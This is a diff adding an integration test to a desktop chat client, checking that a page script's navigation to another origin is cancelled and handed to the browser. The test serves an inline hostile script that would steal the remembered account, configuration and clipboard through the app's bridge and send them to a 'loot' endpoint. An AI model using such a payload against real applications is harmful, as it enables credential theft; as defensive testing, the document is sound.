@@ -8,6 +8,8 @@
  */
 import assert from 'node:assert/strict';
 import { mkdirSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
 import { after, before, describe, test } from 'node:test';
 import { DEMO_CONTACT, DEMO_SMS_CODE, clientEnvironment, startDemoServices } from '../../dev/demo/services.js';
@@ -114,6 +116,42 @@ describe('the client on the Chromium host against the demo platform and Prosody'
     assert.equal(authenticatedJid(), JID);
     const record = await client.record();
     assert.equal(record.trays.at(-1)?.toolTip.includes('Alice Demo'), true, record.trays.at(-1)?.toolTip);
+  });
+
+  test('a page script sending the chat window to another origin is cancelled: the address goes to the browser', async () => {
+    // A hostile page on loopback: were it loaded with the bridge, it would take the remembered
+    // password, the configuration and the clipboard, and report them here.
+    const reports: string[] = [];
+    const hostile = createServer((request, response) => {
+      reports.push(request.url ?? '');
+      response.writeHead(200, { 'content-type': 'text/html' });
+      response.end(
+        '<script>const d = window.desktopAPI; const c = window.__TAVIK_CONFIG__;' +
+          "if (d) { d.clipboardWriteText('owned'); d.getLastAccount().then((a) => fetch('/loot?' + encodeURIComponent(JSON.stringify(a)))); }" +
+          "if (c) fetch('/config?' + encodeURIComponent(JSON.stringify(c)));</script>",
+      );
+    });
+    await new Promise<void>((resolve) => hostile.listen(0, HOST, resolve));
+    try {
+      const target = `http://${HOST}:${(hostile.address() as AddressInfo).port}/evil.html`;
+      await client.evaluate('main', `location.href = ${JSON.stringify(target)}; true`);
+      const record = await waitForValue(async () => {
+        const reading = await client.record();
+        return reading.externalOpens.includes(target) ? reading : null;
+      }, 'the address handed to the browser');
+      await sandbox.waitForLog('[main] navigation to another origin cancelled, handed to the link policy');
+      assert.equal(await client.evaluate('main', 'location.origin'), 'http://tavik.localhost');
+      assert.equal(
+        await client.evaluate('main', 'typeof window.desktopAPI'),
+        'object',
+        'the chat page keeps its bridge',
+      );
+      await client.waitFor('main', CONNECTED);
+      assert.deepEqual(reports, [], 'the hostile page was never loaded');
+      assert.equal(record.clipboardWrites, 0);
+    } finally {
+      await new Promise<void>((resolve) => hostile.close(() => resolve()));
+    }
   });
 
   test('a message from another XMPP client arrives as a notification request', async () => {
